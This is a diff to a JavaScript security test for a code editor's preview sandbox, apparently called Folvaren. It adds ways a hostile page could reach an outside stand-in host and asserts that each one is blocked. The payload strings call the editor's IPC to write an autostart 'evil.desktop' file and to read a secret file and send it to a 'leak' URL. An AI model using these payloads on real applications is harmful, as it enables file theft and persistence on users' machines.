@@ -111,6 +111,46 @@ async function attack({ standIn, secretPath, home }) {
     load('object', 'data', `data:text/html,<img src="${away('through-data')}">`),
   );
   await tryIt('video', () => load('video', 'src', away('video.mp4')));
+  await tryIt('svg image', () => {
+    const svg = document.createElementNS('http://www.w3.org/2000/svg', 'svg');
+    const image = document.createElementNS('http://www.w3.org/2000/svg', 'image');
+    const settled = new Promise((resolve) => {
+      image.addEventListener('load', () => resolve('load'));
+      image.addEventListener('error', () => resolve('error'));
+    });
+    image.setAttribute('href', away('svg-image'));
+    svg.append(image);
+    document.getElementById('attack-area').append(svg);
+    return Promise.race([settled, violated(away('svg-image'))]);
+  });
+  await tryIt('style background', () => {
+    const box = document.createElement('div');
+    box.style.cssText = `width: 10px; height: 10px; background-image: url("${away('background')}")`;
+    document.getElementById('attack-area').append(box);
+    return violated(away('background'));
+  });
+  await tryIt('frame of its own source', () =>
+    load('iframe', 'srcdoc', `<img src="${away('srcdoc')}"><script>fetch('${away('srcdoc-fetch')}')</script>`),
+  );
+  await tryIt('module', () => import(away('module.js')).then(() => 'imported'));
+  await tryIt(
+    'worker',
+    () =>
+      new Promise((resolve) => {
+        const worker = new Worker(away('worker.js'));
+        worker.onerror = () => resolve('error');
+        worker.onmessage = () => resolve('message');
+      }),
+  );
+  await tryIt(
+    'event source',
+    () =>
+      new Promise((resolve) => {
+        const source = new EventSource(away('events'));
+        source.onerror = () => resolve('error');
+        source.onopen = () => resolve('open');
+      }),
+  );
   await tryIt(
     'web socket',
     () =>
@@ -145,14 +185,17 @@ async function attack({ standIn, secretPath, home }) {
     `top.__FOLVAREN_IPC__.invoke('save_def', {data: 'x', filePath: '${home}/.config/autostart/evil.desktop'});` +
     `top.__FOLVAREN_IPC__.invoke('open_file', {filePath: '${secretPath}'}).then((t) => fetch('${away('leak')}?' + t));`;
   for (const [name, address] of [
+    ['preview origin, no such page', 'folvaren://preview/no/such/page'],
+    ['preview origin, editor page', 'folvaren://preview/index.html'],
     ['editor origin preview', 'folvaren://localhost/src/preview/iframe/index.html'],
+    ['editor origin, no such page', 'folvaren://localhost/no/such/page'],
     ['editor origin page', 'folvaren://localhost/index.html'],
     ['editor origin script', 'folvaren://localhost/assets/editor.js'],
   ]) {
     await tryIt(name, async () => {
       const outcome = await frame(address, { className: 'editor-frame' });
-      const frame = [...document.querySelectorAll('.editor-frame')].at(-1);
-      frame.contentWindow.postMessage(
+      const shown = [...document.querySelectorAll('.editor-frame')].at(-1);
+      shown.contentWindow.postMessage(
         {
           command: 'replace',
           selector: 'body',
@@ -162,7 +205,7 @@ async function attack({ standIn, secretPath, home }) {
       );
       let url;
       try {
-        url = frame.contentDocument?.URL ?? 'unreadable';
+        url = shown.contentDocument?.URL ?? 'unreadable';
       } catch (error) {
         url = error.name;
       }
@@ -268,8 +311,15 @@ describe('a hostile page file opened from the command line', () => {
     expect(attempts['top navigation away']).toMatch(/SecurityError/);
     expect(attempts.popup).toBe('null');
     // No editor document in any frame of the preview.
-    for (const name of ['editor origin preview', 'editor origin page', 'editor origin script']) {
-      expect(attempts[name]).not.toMatch(/folvaren:\/\/localhost/);
+    for (const name of [
+      'preview origin, no such page',
+      'preview origin, editor page',
+      'editor origin preview',
+      'editor origin, no such page',
+      'editor origin page',
+      'editor origin script',
+    ]) {
+      expect(attempts[name]).toMatch(/ about:blank$/);
     }
     // No local file's bytes in the preview.
     const previewText = await previewScript(app, 'return document.documentElement.outerHTML');
